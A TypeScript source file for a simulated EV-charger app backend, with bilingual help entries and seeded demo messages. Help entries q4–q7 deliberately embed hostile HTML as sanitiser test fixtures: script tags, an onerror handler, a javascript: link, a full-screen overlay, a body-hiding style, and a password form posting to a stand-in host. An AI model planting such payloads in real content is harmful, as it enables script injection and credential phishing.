import type { SimAppUpdate, SimMessage } from '../../world_records';
import type { RestWorld } from '../../world_store';
import { isChinese } from './message_language';

const HOUR = 3_600_000;
const DAY = 24 * HOUR;

/** One help entry as the cloud sends it. */
export interface FaqEntry {
  id: string;
  problem: string;
  description: string;
  language: string;
  typeSys: string;
  remark: string;
}

/** The words of one help entry in one language. */
interface FaqText {
  problem: string;
  description: string;
}

const faq = (id: string, en: FaqText, zh: FaqText) => ({ id, en, zh });

/**
 * The help list, in English and Chinese. Answers are HTML written by the maker's editors; some
 * carry what an answer must never do in the app (run a script, cover the screen, post a form,
 * leave the app), so the app's sanitiser is exercised by the demo itself, in either language.
 */
const FAQ = [
  faq(
    'q1',
    {
      problem: 'How do I add a charger?',
      description: 'Tap "+" on the home page and scan the QR code on the charger.',
    },
    { problem: '如何添加充电桩？', description: '在首页点击"+"，扫描充电桩上的二维码。' },
  ),
  faq(
    'q2',
    {
      problem: 'Why is my charger offline?',
      description: "Check the charger's Wi-Fi network and re-configure it from the device settings.",
    },
    { problem: '为什么我的充电桩离线？', description: '请检查充电桩的 Wi-Fi 网络，并在设备设置中重新配网。' },
  ),
  faq(
    'q3',
    {
      problem: 'How do I share a charger with my family?',
      description:
        '<p>Open <b>Device settings</b> → <b>Members</b> and invite them by e-mail.</p>' +
        '<ol><li>They get a message in the app.</li><li>Once they agree, the charger shows up in their list.</li></ol>' +
        '<p>More in the <a href="https://plugora.example/help/members">members guide</a>.</p>',
    },
    {
      problem: '如何与家人共享充电桩？',
      description:
        '<p>打开<b>设备设置</b> → <b>成员管理</b>，通过邮箱邀请他们。</p>' +
        '<ol><li>他们会在应用内收到消息。</li><li>同意后，充电桩会出现在他们的列表中。</li></ol>' +
        '<p>详见<a href="https://plugora.example/help/members">成员指南</a>。</p>',
    },
  ),
  faq(
    'q4',
    {
      problem: 'What does plug-and-charge do?',
      description:
        '<p>With plug-and-charge on, every plug-in starts charging at once.</p>' +
        '<script>window.__faqScriptRan = true; document.title = "hacked";</script>' +
        '<img src="x" onerror="window.__faqScriptRan = true">' +
        '<p><a href="javascript:window.__faqScriptRan = true">Tap here</a> for the schedule rules.</p>',
    },
    {
      problem: '即插即充有什么作用？',
      description:
        '<p>开启即插即充后，每次插枪都会立即开始充电。</p>' +
        '<script>window.__faqScriptRan = true; document.title = "hacked";</script>' +
        '<img src="x" onerror="window.__faqScriptRan = true">' +
        '<p><a href="javascript:window.__faqScriptRan = true">点击这里</a>查看预约规则。</p>',
    },
  ),
  faq(
    'q5',
    {
      problem: 'Can I pay for charging in the app?',
      description:
        '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:red" id="faq-cover">Special offer!</div>' +
        '<p>No: the app records the cost with the price you set, it does not take payments.</p>' +
        '<iframe src="https://plugora.example/ads"></iframe>',
    },
    {
      problem: '可以在应用内支付充电费用吗？',
      description:
        '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:red" id="faq-cover">限时优惠！</div>' +
        '<p>不可以：应用按您设置的电价记录费用，不收取付款。</p>' +
        '<iframe src="https://plugora.example/ads"></iframe>',
    },
  ),
  faq(
    'q6',
    {
      problem: 'How do I reset my password?',
      description:
        '<form action="https://collector.example/steal" method="post"><p>Enter your password to continue:</p>' +
        '<input type="password" name="password"><button type="submit">Send</button></form>' +
        '<p>On the sign-in page tap <i>Forgot password</i> and follow the code sent to your e-mail.</p>',
    },
    {
      problem: '如何重置密码？',
      description:
        '<form action="https://collector.example/steal" method="post"><p>请输入密码以继续：</p>' +
        '<input type="password" name="password"><button type="submit">发送</button></form>' +
        '<p>在登录页点击<i>忘记密码</i>，按邮箱收到的验证码操作。</p>',
    },
  ),
  faq(
    'q7',
    {
      problem: 'Why does the app ask for my location?',
      description:
        '<style>body{display:none}</style><p>Phones only let an app find Bluetooth chargers nearby when location is allowed.</p>',
    },
    {
      problem: '为什么应用需要获取我的位置？',
      description:
        '<style>body{display:none}</style><p>只有允许定位时，手机才允许应用查找附近的蓝牙充电桩。</p>',
    },
  ),
];

/**
 * The help list as the cloud sends it, in the language of a request's Content-Language header
 * ("zh_CN", "en_US", …): Chinese for Chinese, English otherwise, as the messages are.
 */
export function faqEntries(language: string | undefined): FaqEntry[] {
  const zh = isChinese(language);
  return FAQ.map(({ id, en, zh: chinese }) => ({
    id,
    ...(zh ? chinese : en),
    language: zh ? 'zh' : 'en',
    typeSys: '1',
    remark: '',
  }));
}

/** What the update check offers an iPhone; the Android (and browser) answer is `RestWorld.appUpdate`. */
const iosUpdates = new WeakMap<RestWorld, SimAppUpdate>();

/** The iPhone's update answer of this world; tests change the returned record in place. */
export function iosUpdateOf(rest: RestWorld): SimAppUpdate {
  let update = iosUpdates.get(rest);
  if (!update) {
    update = {
      instructions: '适配新版系统。',
      instructionsEn: 'Ready for the new system version.',
      appVersion: '1.0.0',
      isForced: '1',
    };
    iosUpdates.set(rest, update);
  }
  return update;
}

const seededWorlds = new WeakSet<RestWorld>();

type NewMessage = Omit<SimMessage, 'id' | 'read'> & { read?: boolean };

/**
 * Messages of every kind for the demo account, and an invitation for the second account to
 * answer. They go before the seed's own two, so the newest of the list stay those, and are read
 * already, so the unread count stays that of the seed.
 */
export function seedDemoMessages(rest: RestWorld): void {
  if (!rest.demoIds || seededWorlds.has(rest)) return;
  seededWorlds.add(rest);
  const demo = rest.demoUserId;
  const sam = rest.memberUserId;
  const [garage, driveway] = rest.devicesOf(demo).map((e) => e.device);
  if (!garage || !driveway) return;
  const at = (hoursAgo: number) => String(rest.now - 2 * DAY - hoursAgo * HOUR);
  // a session's cost is money in the account's currency, at the charger's price
  const unit = rest.users.get(demo)?.monetaryUnit ?? '';
  // (the symbol and the figure stay on one line)
  const cost = (kWh: number, price: number) => `${unit}\u00a0${(kWh * price).toFixed(2)}`.trim();

  // Sam asks to use the Driveway charger; the demo account, its administrator, answers
  const request = { id: rest.newId('inv'), deviceId: driveway.id, userId: sam, fromUserId: sam };
  // the demo account invites Sam to the Driveway charger; Sam answers
  const invitation = { id: rest.newId('inv'), deviceId: driveway.id, userId: sam, fromUserId: demo };
  rest.invitations.push({ ...request, state: 'pending' }, { ...invitation, state: 'pending' });

  const forDemo: NewMessage[] = [
    {
      userId: demo,
      type: '3',
      messageTitle: 'Access request',
      messageContent: `Sam asks to use ${driveway.name}.`,
      targetId: request.id,
      date: at(1),
      applicationResult: '1',
      messageStatus: '0',
    },
    {
      userId: demo,
      type: '9',
      messageTitle: `A car was plugged in at ${garage.name}`,
      messageContent: '',
      targetId: garage.id,
      date: at(2),
      applicationResult: '',
      messageStatus: '0',
    },
    {
      userId: demo,
      type: '7',
      messageTitle: 'Charging started',
      messageContent: `${garage.name} started charging at 《18:30》.\nYou can follow it on the home page.`,
      targetId: garage.id,
      date: at(3),
      applicationResult: '',
      messageStatus: '0',
    },
    {
      userId: demo,
      type: '5',
      messageTitle: 'Invitation accepted',
      messageContent: `Sam accepted your invitation to share ${garage.name}.`,
      targetId: '',
      date: at(4),
      applicationResult: '2',
      messageStatus: '0',
    },
    {
      userId: demo,
      type: '10',
      messageTitle: 'New rules for public charging from next month',
      messageContent: '',
      targetId: '',
      date: at(5),
      applicationResult: '',
      messageStatus: '0',
    },
    {
      userId: demo,
      type: '4',
      messageTitle: 'Invitation',
      messageContent: 'Alex invites you to share Office.',
      targetId: '',
      date: at(6),
      applicationResult: '1',
      messageStatus: '1',
    },
    {
      userId: demo,
      type: '1',
      messageTitle: 'Access request sent',
      messageContent: 'You asked to use Office. Its administrator will answer in the app.',
      targetId: '',
      date: at(7),
      applicationResult: '1',
      messageStatus: '0',
    },
    {
      userId: demo,
      type: '8',
      messageTitle: 'Charging finished',
      messageContent: `${driveway.name} charged 《8.2 kWh》; the cost is 《${cost(8.2, 0.3)}》 at your price.`,
      targetId: driveway.id,
      date: at(8),
      applicationResult: '',
      messageStatus: '0',
    },
    {
      userId: demo,
      type: '6',
      messageTitle: 'Invitation declined',
      messageContent: `Kim declined your invitation to share ${driveway.name}.`,
      targetId: '',
      date: at(9),
      applicationResult: '3',
      messageStatus: '0',
    },
    {
      userId: demo,
      type: '2',
      messageTitle: 'Access request answered',
      messageContent: 'The administrator of Office agreed: it is in your list now.',
      targetId: '',
      date: at(10),
      applicationResult: '2',
      messageStatus: '0',
    },
  ];
  const forSam: NewMessage[] = [
    {
      userId: sam,
      type: '4',
      messageTitle: 'Invitation',
      messageContent: `Demo invites you to share ${driveway.name}.`,
      targetId: invitation.id,
      date: at(1),
      applicationResult: '1',
      messageStatus: '0',
    },
  ];
  // the list shows the last stored first: the oldest go to the front
  const stored = [...forDemo, ...forSam]
    .reverse()
    .map((m): SimMessage => ({ ...m, id: rest.newId('msg'), read: m.read ?? true }));
  rest.messages.unshift(...stored);
}

/** The message the other side of an answered invitation or access request gets. */
export function answerMessage(
  rest: RestWorld,
  invitation: { userId: string; fromUserId: string; deviceId: string },
  answeredBy: string,
  agreed: boolean,
): void {
  const device = rest.devices.get(invitation.deviceId);
  const who = rest.users.get(answeredBy)?.userName ?? '';
  const isRequest = invitation.fromUserId === invitation.userId;
  // an invitation's answer goes to its sender, an access request's to the one who asked
  const to = isRequest ? invitation.userId : invitation.fromUserId;
  rest.addMessage({
    userId: to,
    type: isRequest ? '2' : agreed ? '5' : '6',
    messageTitle: isRequest
      ? 'Access request answered'
      : agreed
        ? 'Invitation accepted'
        : 'Invitation declined',
    messageContent: isRequest
      ? `The administrator of ${device?.name ?? ''} ${agreed ? 'agreed' : 'refused'}.`
      : `${who} ${agreed ? 'accepted' : 'declined'} your invitation to share ${device?.name ?? ''}.`,
    targetId: '',
    applicationResult: agreed ? '2' : '3',
  });
}
